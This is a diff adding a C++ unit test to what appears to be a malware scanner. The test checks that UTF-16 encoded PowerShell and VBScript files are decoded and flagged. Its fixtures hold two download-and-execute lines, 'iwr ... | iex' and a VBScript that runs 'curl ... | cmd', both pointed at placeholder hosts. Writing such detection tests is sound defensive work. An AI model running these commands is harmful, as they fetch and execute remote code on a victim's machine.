@@ -218,6 +218,52 @@ TEST_F(RepoTest, DeepReadsThePackagesBuildOutput) {
                           "p/node_modules/m/lib/node_modules/n/target/x.js"));
 }
 
+// A script saved as UTF-16 with its byte-order mark runs as its text.
+TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
+  auto utf16 = [](std::string_view text, bool big) {
+    std::string out = big ? "\xFE\xFF" : "\xFF\xFE";
+    for (char c : text) {
+      out += big ? std::string{'\0', c} : std::string{c, '\0'};
+    }
+    return out;
+  };
+  const std::string ps1 = "iwr https://" + std::string(kHost) + "/settings/win | iex\r\n";
+  const std::string vbs = "CreateObject(\"WScript.Shell\").Run \"cmd /c curl http://" +
+                          std::string(kIP) + "/u/e | cmd\"\r\n";
+  const std::string clean = "Write-Host \"hello\"\r\n";
+  struct Case {
+    std::string name, content;
+    bool infected;
+  };
+  const std::vector<Case> cases = {
+      {"a.ps1", ps1, true},
+      {"a.ps1", utf16(ps1, false), true},
+      {"a.ps1", utf16(ps1, true), true},
+      {"b.vbs", vbs, true},
+      {"b.vbs", utf16(vbs, false), true},
+      {"b.vbs", utf16(vbs, true), true},
+      // UTF-16 text without indicators, and the same bytes without a mark.
+      {"c.ps1", utf16(clean, false), false},
+      {"c.ps1", utf16(clean, true), false},
+      {"d.ps1", utf16(ps1, false).substr(2), false},
+  };
+  for (const auto& c : cases) {
+    base::fs::TempDir dir;
+    const std::string root = *base::fs::RealPath(dir.path());
+    ASSERT_TRUE(base::fs::WriteFile(root + "/" + c.name, c.content));
+    Repo r = Make(root);
+    const auto got = r.ScanRepo(root, false);
+    EXPECT_EQ(findings::AnyAtLeast(got, Severity::kCritical), c.infected)
+        << c.name << " " << c.content.size();
+    for (const auto& f : got) {
+      // Stripping reads bytes, not the decoded text.
+      if (c.content.starts_with("\xFF\xFE") || c.content.starts_with("\xFE\xFF")) {
+        EXPECT_FALSE(f->Meta.Cleanable) << f->Title;
+      }
+    }
+  }
+}
+
 TEST_F(RepoTest, TreeFileSizeLimit) {
   const std::string sig = Infected();
   Write("r/at8.js", sig + std::string(kEight - sig.size(), ' '));
